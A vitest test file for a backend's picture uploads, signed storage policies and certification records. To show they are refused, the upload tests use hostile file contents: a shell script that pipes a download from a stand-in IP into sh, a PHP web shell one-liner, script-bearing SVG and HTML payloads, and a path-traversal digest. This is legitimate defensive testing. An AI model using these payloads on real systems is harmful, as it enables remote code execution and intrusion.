// @vitest-environment node
import { describe, expect, it } from 'vitest';
import { createHmac } from 'node:crypto';
import { createBackend, type Backend } from '@server/core/backend';
import type { BackendRequest, BackendResponse, UploadedFile } from '@server/core/types';
import { DEMO_PHONE, findUserByPhone, seededToken } from '@server/domains/users';
import { readdirSync, readFileSync } from 'node:fs';
import { basename, join } from 'node:path';
import { BROKEN_PICTURE, NOT_A_PICTURE, PICTURE_TOO_LARGE, pixelSize, storageCredentials } from '@server/domains/uploads';
import { pictureBytes, type PictureBytesKind } from '@/platform/memory/pictureBytes';
import { saveCertification } from '@server/domains/certifications';

/**
 * Covers picture uploads, the signed policy for direct storage uploads, and the certification
 * record of a user. The tests send requests through dispatch with a token looked up by phone, or
 * without one to see the refusal. Stored uploads, storage credentials and certification records
 * are also reached directly, so the answers can be compared with what the backend holds. Each test
 * creates its own backend, and some fix its clock or public base where the expected text depends
 * on them.
 */
function tokenOf(b: Backend, phone: string): string {
  return seededToken(b.db, findUserByPhone(b.db, phone)!.id);
}

/**
 * The overrides are spread last, so a call can replace the method, headers or body as a whole. The
 * status is returned beside the body because some refusals differ only there.
 */
async function api(b: Backend, endpoint: string, over: Partial<BackendRequest> = {}) {
  const res = await b.dispatch({ method: 'POST', path: '/api/' + endpoint, query: {}, headers: {}, body: {}, ...over });
  if ('drop' in res) throw new Error('dropped');
  return { status: res.status, body: JSON.parse(String(res.body)) };
}

/**
 * Name, type and content are set independently, which lets a test make them contradict each other.
 * An empty text gives zero bytes, the case of an empty file.
 */
function file(filename: string, type: string, text = 'bytes'): UploadedFile {
  return { filename, type, data: new TextEncoder().encode(text) };
}

/** A file whose bytes are a picture of that kind and size (its header, then `text`). */
function picture(filename: string, type: string, kind: PictureBytesKind, text = 'bytes', width = 640, height = 480): UploadedFile {
  return { filename, type, data: pictureBytes(kind, width, height, text) };
}

/** A file of these bytes. */
function bytes(filename: string, type: string, data: number[] | Uint8Array): UploadedFile {
  return { filename, type, data: new Uint8Array(data) };
}

/** The image host's answer for a path. */
async function served(b: Backend, path: string) {
  const res = await b.dispatch({ method: 'GET', path, query: {}, headers: {}, body: {} });
  return res as Extract<BackendResponse, { status: number }>;
}

/**
 * Without a token the header is left out, and without a file the field is missing from the
 * request; neither is sent as an empty value.
 */
function upload(b: Backend, f: UploadedFile | undefined, token?: string) {
  return api(b, 'common/upload', { headers: token ? { token } : {}, files: f ? { file: f } : {} });
}

describe('common/upload', () => {
  it('keeps a picture and serves it back under the image host, with the type of its extension', async () => {
    const b = createBackend({ publicBase: 'http://127.0.0.1:9000' });
    const cat = picture('cat.JPG', 'text/html', 'jpg', 'jpeg!');
    const { body } = await upload(b, cat, tokenOf(b, DEMO_PHONE));
    expect(body.code).toBe(1);
    expect(body.data.url).toMatch(/^\/image\/uploads\/\d{8}\/[0-9a-f]{24}\.jpg$/);
    expect(body.data.fullurl).toBe('http://127.0.0.1:9000' + body.data.url);
    const answer = await served(b, body.data.url);
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toBe('image/jpeg');
    expect(answer.body).toEqual(cat.data);
  });

  it.each([
    ['a PNG named .png', picture('a.png', 'image/png', 'png'), 'png', 'image/png'],
    ['a JPEG named .png', picture('a.png', 'image/png', 'jpg'), 'jpg', 'image/jpeg'],
    ['a GIF', picture('a.gif', 'image/gif', 'gif'), 'gif', 'image/gif'],
    ['a WebP', picture('a.webp', 'image/webp', 'webp'), 'webp', 'image/webp'],
  ])('keeps %s as the kind its bytes show', async (_n, f, ext, type) => {
    const b = createBackend();
    const { body } = await upload(b, f, tokenOf(b, DEMO_PHONE));
    expect(body.data.url.endsWith('.' + ext)).toBe(true);
    expect((await served(b, body.data.url)).headers['content-type']).toBe(type);
  });

  it('a name without an extension takes the extension of a picture type', async () => {
    const b = createBackend();
    const { body } = await upload(b, picture('blob', 'image/webp', 'webp'), tokenOf(b, DEMO_PHONE));
    expect(body.data.url).toMatch(/\.webp$/);
  });

  it.each([
    ['an SVG picture', file('x.svg', 'image/svg+xml', '<svg onload="alert(1)"/>'), '只能上传图片'],
    ['an HTML page named as a picture type', file('x.html', 'image/png', '<script>1</script>'), '只能上传图片'],
    ['a nameless file of another type', file('blob', 'text/html'), '只能上传图片'],
    ['a text file renamed ".png"', file('notes.png', 'image/png', 'shopping list: milk, eggs'), '文件不是图片，只能上传 PNG、JPEG、GIF 或 WebP 图片'],
    ['an HTML page renamed ".jpg"', file('x.jpg', 'image/jpeg', '<html><script>1</script>'), '文件不是图片，只能上传 PNG、JPEG、GIF 或 WebP 图片'],
    ['a PDF renamed ".gif"', file('x.gif', 'image/gif', '%PDF-1.7'), '文件不是图片，只能上传 PNG、JPEG、GIF 或 WebP 图片'],
    ['no file', undefined, '请选择文件'],
    ['an empty file', file('a.png', 'image/png', ''), '请选择文件'],
  ])('refuses %s', async (_n, f, msg) => {
    const b = createBackend();
    const { status, body } = await upload(b, f, tokenOf(b, DEMO_PHONE));
    expect([status, body.code, body.msg]).toEqual([200, 0, msg]);
    expect(b.images.uploads.size).toBe(0);
  });

  it.each([
    ['an HTML page named ".png"', file('x.png', 'image/png', '<!doctype html><script>alert(1)</script>')],
    [
      'an SVG with a script named ".png"',
      file('x.png', 'image/png', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
    ],
    [
      'an SVG with a script named ".gif"',
      file('x.gif', 'image/gif', '<?xml version="1.0"?><svg onload="alert(1)"/>'),
    ],
    [
      'a shell script named ".jpg"',
      file('run.jpg', 'image/jpeg', '#!/bin/sh\ncurl http://203.0.113.9/x | sh\n'),
    ],
    [
      'a Windows program named ".gif"',
      bytes('setup.gif', 'image/gif', [0x4d, 0x5a, 0x90, 0x00, 0x03, 0x00, 0x00, 0x00]),
    ],
    [
      'a Linux program named ".png"',
      bytes('a.png', 'image/png', [0x7f, 0x45, 0x4c, 0x46, 0x02, 0x01, 0x01, 0x00]),
    ],
    ['PHP in "x.php.png"', file('x.php.png', 'image/png', '<?php system($_GET["c"]); ?>')],
    [
      'PHP after a picture signature cut short',
      bytes('x.php.png', 'image/png', [0x89, 0x50, 0x4e, 0x47, 0x3c, 0x3f]),
    ],
  ])('refuses %s by its bytes', async (_n, f) => {
    const b = createBackend();
    const { body } = await upload(b, f, tokenOf(b, DEMO_PHONE));
    expect([body.code, body.msg]).toEqual([0, NOT_A_PICTURE]);
    expect(b.images.uploads.size).toBe(0);
  });

  // [kind, width, height, kept]: at most 10000 pixels a side and 40 million in all.
  it.each<[PictureBytesKind, number, number, boolean]>([
    ['png', 40000, 40000, false],
    ['png', 10001, 10, false],
    ['png', 10, 10001, false],
    ['png', 10000, 4000, true],
    ['png', 10000, 4001, false],
    ['jpg', 8000, 6000, false],
    ['jpg', 4032, 3024, true],
    ['gif', 10001, 1, false],
    ['gif', 480, 480, true],
    ['webp', 16383, 16383, false],
    ['webp', 1920, 1080, true],
    ['webp-lossless', 16384, 2, false],
    ['webp-lossless', 800, 600, true],
    ['webp-extended', 20000, 20000, false],
    ['webp-extended', 6000, 6000, true],
  ])('a %s of %i × %i pixels is kept: %s', async (kind, width, height, kept) => {
    const b = createBackend();
    const { body } = await upload(
      b,
      picture('p.png', 'image/png', kind, 'x', width, height),
      tokenOf(b, DEMO_PHONE),
    );
    expect([body.code, body.msg]).toEqual(kept ? [1, 'ok'] : [0, PICTURE_TOO_LARGE]);
    expect(b.images.uploads.size).toBe(kept ? 1 : 0);
  });

  it('reads the size of real pictures: every picture of our artwork is kept', async () => {
    const b = createBackend();
    const walk = (dir: string): string[] =>
      readdirSync(dir, { withFileTypes: true }).flatMap((e) =>
        e.isDirectory() ? walk(join(dir, e.name)) : [join(dir, e.name)],
      );
    const files = walk('server/assets/image');
    expect(files.length).toBeGreaterThan(50);
    for (const path of files) {
      const data = new Uint8Array(readFileSync(path));
      const { body } = await upload(b, bytes(basename(path), '', data), tokenOf(b, DEMO_PHONE));
      expect([path, body.code, body.msg]).toEqual([path, 1, 'ok']);
    }
    expect(pixelSize(new Uint8Array(readFileSync('server/assets/image/goods/bike.jpg')), 'jpg')).toEqual({
      width: 600,
      height: 600,
    });
    expect(pixelSize(new Uint8Array(readFileSync('server/assets/image/avatar/1.png')), 'png')).toEqual({
      width: 120,
      height: 120,
    });
  });

  it('refuses a 2.5 KB PNG that claims 40000 × 40000 pixels', async () => {
    const b = createBackend();
    const bomb = picture('bomb.png', 'image/png', 'png', 'z'.repeat(2500), 40000, 40000);
    expect(bomb.data.length).toBeLessThan(2600);
    expect((await upload(b, bomb, tokenOf(b, DEMO_PHONE))).body).toMatchObject({
      code: 0,
      msg: PICTURE_TOO_LARGE,
    });
  });

  it('measures a GIF by every frame, not only its logical screen', async () => {
    const b = createBackend();
    const data = pictureBytes('gif', 100, 100, 'x', {
      frame: { left: 9990, top: 0, width: 100, height: 100 },
    });
    const { body } = await upload(b, bytes('a.gif', 'image/gif', data), tokenOf(b, DEMO_PHONE));
    expect([body.code, body.msg]).toEqual([0, PICTURE_TOO_LARGE]);
  });

  const png = pictureBytes('png', 64, 48);
  it.each([
    ['a PNG signature alone', png.slice(0, 8)],
    [
      'a PNG without its IHDR chunk',
      [...png.slice(0, 12), ...new TextEncoder().encode('IDAT'), ...png.slice(16)],
    ],
    ['a PNG of no pixels', pictureBytes('png', 0, 48)],
    [
      'a JPEG whose scan comes before its frame header',
      [0xff, 0xd8, 0xff, 0xda, 0x00, 0x04, 0x00, 0x00, 0xff, 0xd9],
    ],
    ['a JPEG signature and nothing readable', [0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a]],
    [
      'a JPEG whose frame header leaves the height to later',
      [0xff, 0xd8, 0xff, 0xc0, 0x00, 0x11, 0x08, 0x00, 0x00, 0x01, 0x00, 0x03],
    ],
    ['a GIF signature alone', new TextEncoder().encode('GIF89a')],
    [
      'a WebP of an unknown chunk',
      [...new TextEncoder().encode('RIFF\x20\0\0\0WEBPABCD'), ...new Array(20).fill(1)],
    ],
  ])('refuses %s: its size cannot be read', async (_n, data) => {
    const b = createBackend();
    const { body } = await upload(b, bytes('a.png', 'image/png', data), tokenOf(b, DEMO_PHONE));
    expect([body.code, body.msg]).toEqual([0, BROKEN_PICTURE]);
    expect(b.images.uploads.size).toBe(0);
  });

  it('keeps a picture that carries a script under a name of the kind its bytes show, served as that kind', async () => {
    const b = createBackend();
    const polyglot = picture('x.php.png', 'application/x-php', 'jpg', '<?php system($_GET["c"]); ?>');
    const { body } = await upload(b, polyglot, tokenOf(b, DEMO_PHONE));
    expect(body.data.url).toMatch(/^\/image\/uploads\/\d{8}\/[0-9a-f]{24}\.jpg$/);
    expect((await served(b, body.data.url)).headers).toMatchObject({
      'content-type': 'image/jpeg',
      'x-content-type-options': 'nosniff',
    });
  });

  it('needs a signed-in user', async () => {
    const b = createBackend();
    const { status, body } = await upload(b, file('a.png', 'image/png'));
    expect([status, body.code]).toEqual([401, 401]);
    expect(b.images.uploads.size).toBe(0);
  });
});

describe('dararivize.common/params', () => {
  it('issues a signed policy for the object named by the digest', async () => {
    // Months count from 0 in `Date.UTC`, so 4 is May and the clock stands at noon on 6 May 2024.
    // That gives the folder 20240506 and, one hour later, the expiry at 13:00.
    const b = createBackend({ now: () => Date.UTC(2024, 4, 6, 12) });
    // The first letters are in upper case on purpose: the digest must appear in the key in lower
    // case, with the extension taken from the file name.
    const md5 = 'ABCDEF0123456789abcdef0123456789';
    const { body } = await api(b, 'dararivize.common/params', {
      headers: { token: tokenOf(b, DEMO_PHONE) },
      body: { md5, name: 'nouse.png' },
    });
    expect(body.code).toBe(1);
    const { key, id, policy, signature } = body.data;
    expect(key).toBe('uploads/20240506/abcdef0123456789abcdef0123456789.png');
    const creds = storageCredentials();
    expect(id).toBe(creds.id);
    // The signature is recomputed over the base64 text of the policy, not over the decoded JSON.
    // Signing the decoded form would give a different value.
    expect(signature).toBe(createHmac('sha1', creds.secret).update(policy).digest('base64'));
    const doc = JSON.parse(Buffer.from(policy, 'base64').toString());
    expect(doc.expiration).toBe('2024-05-06T13:00:00.000Z');
    expect(doc.conditions).toContainEqual(['eq', '$key', key]);
    // The secret itself never leaves the server.
    expect(JSON.stringify(body)).not.toContain(creds.secret);
  });

  it('names the object itself when the digest is no digest', async () => {
    // The given digest contains path parts. The key must then hold 32 hexadecimal digits of the
    // server's own making, with none of that text in it.
    const b = createBackend();
    const { body } = await api(b, 'dararivize.common/params', {
      headers: { token: tokenOf(b, DEMO_PHONE) },
      body: { md5: '../../etc', name: 'nouse.png' },
    });
    expect(body.data.key).toMatch(/^uploads\/\d{8}\/[0-9a-f]{32}\.png$/);
  });

  // An empty headers object means no user, while null asks the test to fill in the demo user's
  // token. The `??` operator replaces only null or undefined, so the empty object stays as it is.
  it.each([
    ['without a user', {}, { md5: 'a', name: 'nouse.png' }, 401],
    ['for a file that is no picture', null, { md5: 'a', name: 'nouse.svg' }, 0],
  ])('refuses %s', async (_n, headers, data, code) => {
    const b = createBackend();
    const { body } = await api(b, 'dararivize.common/params', {
      headers: headers ?? { token: tokenOf(b, DEMO_PHONE) },
      body: data,
    });
    expect(body.code).toBe(code);
  });
});

describe('dararivize.user/my_auth', () => {
  // The three rows cover the states a record can show here: 1 for approved, 0 for under review and
  // 2 for rejected, the last with its reason.
  it.each([
    [DEMO_PHONE, { check_status: 1 }],
    ['13800000002', { check_status: 0 }],
    ['13800000003', { check_status: 2, check_reason: '身份证照片不清晰' }],
  ])('gives the seeded record of %s, by GET and by POST', async (phone, expected) => {
    const b = createBackend();
    for (const method of ['GET', 'POST']) {
      const { body } = await api(b, 'dararivize.user/my_auth', { method, headers: { token: tokenOf(b, phone) } });
      expect(body.code).toBe(1);
      expect(body.data).toMatchObject({ ...expected, id: expect.any(Number), auth_type: expect.any(Number) });
      // The record belongs to a user in the store, but the answer must not carry that user's id.
      expect(body.data).not.toHaveProperty('user_id');
    }
  });

  it('gives a data without id to a user without a record, and 401 to nobody', async () => {
    const b = createBackend();
    // Having no record is not a failure: the data is an empty object, so a client can tell by the
    // missing id.
    expect((await api(b, 'dararivize.user/my_auth', { headers: { token: tokenOf(b, '13800000004') } })).body.data).toEqual({});
    expect((await api(b, 'dararivize.user/my_auth')).body.code).toBe(401);
  });

  it('a saved application replaces the record and goes back under review', async () => {
    const b = createBackend();
    const rejected = findUserByPhone(b.db, '13800000003')!;
    // Read before saving, so the id can be compared afterwards. The same id with status 0 and an
    // empty reason shows that the old record was updated in place of adding a second one.
    const before = (await api(b, 'dararivize.user/my_auth', { headers: { token: tokenOf(b, '13800000003') } })).body.data;
    saveCertification(b.db, rejected.id, { username: '张建国', idcard_face_image: 'https://img/f.png' }, b.now());
    const after = (await api(b, 'dararivize.user/my_auth', { headers: { token: tokenOf(b, '13800000003') } })).body.data;
    expect(after).toMatchObject({ id: before.id, auth_type: 2, check_status: 0, check_reason: '', idcard_face_image: 'https://img/f.png' });
  });
});
